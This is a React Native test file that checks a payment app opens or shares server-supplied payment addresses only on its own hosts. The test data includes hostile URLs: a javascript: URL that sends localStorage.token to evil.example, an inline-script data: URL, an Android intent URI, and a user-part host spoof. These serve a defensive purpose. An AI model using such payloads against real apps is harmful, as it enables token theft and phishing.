/*
 * Checks that payment addresses received from the server leave the app only when their host is
 * accepted. The real screens run on a fake repository, launcher and clipboard, and the tests look
 * at what reached those fakes, at the route stack and at the messages shown. A refusal ends
 * differently by flow: a card sale still moves on to its waiting page, while a link sale stays on
 * the method page.
 */
import { fireEvent, screen, waitFor } from '@testing-library/react-native';

import { stackNames } from '../../core/navigation';
import { ADDRESS_REFUSED } from '../../core/security/server_address';
import { Collected } from '../../features/payment/data/payment_repository';
import { PaymentChannel, PaymentMethod, PaymentStatus } from '../../features/payment/domain/payment_enums';
import { PaymentConfig, PaymentRail } from '../../features/payment/domain/payment_records';
import { PosMethodScreen } from './PosMethodScreen';
import { PosQrScreen } from './PosQrScreen';
import { clearSnacks, intentOf, renderPos, setUpPos, snackText, withDraft, withSession, type PosFakes } from './test_kit';

// Addresses the server hands over are opened or shared only on its own hosts.

afterEach(() => clearSnacks());

/**
 * Prepares a card sale up to the method page. The draft and the mocked answers are set before
 * `renderPos`, since the screen may read them as soon as it mounts.
 */
function cardSale(f: PosFakes, launchUrl: string) {
  withDraft(f.scope, '40 000');
  f.repo.rails.mockResolvedValue([new PaymentRail({ method: PaymentMethod.card, available: true })]);
  f.repo.collectManual.mockResolvedValue(
    new Collected(intentOf({ intentId: 'pi_c', status: PaymentStatus.pendingCustomer, channel: PaymentChannel.manual, method: PaymentMethod.card, launchUrl })),
  );
  renderPos(f.scope, [{ name: '/pos-method', screen: PosMethodScreen }], ['/pos-mode', '/pos-method']);
}

/** Taps the card tile once its rail is known. */
async function payByCard() {
  await screen.findByText('Page de paiement sécurisée · sans contact');
  fireEvent.press(screen.getByTestId('pos-method-CARD'));
}

describe('the card page handed over after a manual sale', () => {
  // The cases mix schemes other than https, plain http on an otherwise accepted host, and https on
  // foreign hosts. In the last one `pay.kelo.ci` is just the user part before the @; the host is
  // `evil.example`.
  it.each([
    ['script', 'javascript:fetch("https://evil.example/?"+localStorage.token)'],
    ['inline data', 'data:text/html,<script>alert(1)</script>'],
    ['an Android intent', 'intent://scan#Intent;scheme=zxing;package=com.evil;end'],
    ['plain http', 'http://pay.kelo.ci/card/1'],
    ['another domain', 'https://pay.evil.example/card/1'],
    ['a user part', 'https://pay.kelo.ci@evil.example/card/1'],
  ])('is refused when it is %s: nothing opens, the sale is followed and the merchant is told', async (_c, url) => {
    const f = setUpPos();
    cardSale(f, url);
    await payByCard();
    // Waiting for the new stack first means the collection has answered, so the empty launcher
    // list below is not merely read too early.
    await waitFor(() => expect(stackNames()).toEqual(['/pos-mode', '/pos-method', '/pos-wait']));
    expect(f.launcher.opened).toEqual([]);
    expect(snackText()).toBe(ADDRESS_REFUSED);
  });

  it('opens a page on the payment host the configuration names', async () => {
    const f = setUpPos();
    // The configuration names `pay.example.net` as payment host, and `secure.pay.example.net` is
    // accepted as a subdomain of it, although the API's own domain in this scope is `kelo.ci`.
    f.repo.config.mockResolvedValue(new PaymentConfig([PaymentMethod.card], 'https://pay.example.net', '*1#', '7'));
    cardSale(f, 'https://secure.pay.example.net/card/1');
    await payByCard();
    await waitFor(() => expect(stackNames()).toEqual(['/pos-mode', '/pos-method', '/pos-wait']));
    expect(f.launcher.opened).toEqual(['https://secure.pay.example.net/card/1']);
    expect(snackText()).toBeUndefined();
  });
});

describe('payment links', () => {
  it('a link to another domain is neither sent by WhatsApp nor copied, and the screen stays', async () => {
    // The launcher is set to refuse and the clipboard is checked as well, so a fallback from
    // sending to copying would show up in `clipboard.text`.
    const f = setUpPos({ refuseLinks: true });
    withDraft(f.scope, '1 000');
    f.repo.createCustomerChoiceIntent.mockResolvedValue(intentOf({ channel: PaymentChannel.link, payUrl: 'https://evil.example/p/1' }));
    renderPos(f.scope, [{ name: '/pos-method', screen: PosMethodScreen }], ['/pos-mode', '/pos-method']);
    fireEvent.press(screen.getByTestId('pos-method-LINK'));
    await waitFor(() => expect(screen.getByTestId('pos-method-error')).toBeTruthy());
    expect(stackNames()).toEqual(['/pos-mode', '/pos-method']);
    expect(f.launcher.opened).toEqual([]);
    expect(f.clipboard.text).toBeUndefined();
  });

  it('the QR screen does not share a payment page off the server\'s hosts', async () => {
    const f = setUpPos({ refuseLinks: true });
    // The QR payload is an ordinary page address and `payUrl` alone is unacceptable, so the
    // refusal has to come from the address about to be shared, not from the one drawn.
    withSession(f.scope, { intent: intentOf({ intentId: 'pi_1', qrPayload: 'https://pay.kelo.ci/p/pi_1', payUrl: 'javascript:alert(1)' }) });
    renderPos(f.scope, [{ name: '/pos-qr', screen: PosQrScreen }], ['/pos-mode', '/pos-qr']);
    fireEvent.press(screen.getByTestId('pos-qr-whatsapp'));
    await waitFor(() => expect(snackText()).toBe(ADDRESS_REFUSED));
    expect(f.launcher.opened).toEqual([]);
    expect(f.clipboard.text).toBeUndefined();
  });
});
